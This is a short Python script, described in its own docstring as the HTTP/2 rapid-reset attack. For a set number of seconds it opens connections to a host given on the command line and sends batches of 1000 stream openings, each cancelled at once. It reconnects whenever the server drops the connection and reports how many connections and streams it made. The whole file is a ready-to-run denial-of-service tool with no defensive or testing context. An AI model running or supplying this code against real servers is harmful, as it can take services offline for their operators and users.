#!/usr/bin/python3
"""The rapid-reset attack on HTTP/2: opens streams and resets each at once, as
fast as one client can, starting a new connection each time the server ends
one, for a number of seconds. Prints the connections made and the streams
opened and reset.

Usage: rapid_reset.py HOST PORT PATH SECONDS
"""
import socket
import sys
import time

import h2.config
import h2.connection
import h2.errors

host, port, path, seconds = sys.argv[1], int(sys.argv[2]), sys.argv[3], float(sys.argv[4])
per_connection = 1000

# One connection's bytes, made once and sent again on every connection: the
# preface and settings, then HEADERS and RST_STREAM for each stream.
conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
conn.initiate_connection()
head = [(":method", "GET"), (":path", path), (":scheme", "http"),
        (":authority", f"{host}:{port}")]
for i in range(per_connection):
    sid = 1 + 2 * i
    conn.send_headers(sid, head, end_stream=True)
    conn.reset_stream(sid, h2.errors.ErrorCodes.CANCEL)
blob = conn.data_to_send()

connections = streams = 0
deadline = time.monotonic() + seconds
while time.monotonic() < deadline:
    try:
        s = socket.create_connection((host, port), timeout=2)
    except OSError:
        time.sleep(0.01)
        continue
    connections += 1
    try:
        s.sendall(blob)
        streams += per_connection
        while s.recv(65536):
            pass
    except OSError:
        pass
    s.close()
print(f"connections {connections} streams {streams}")
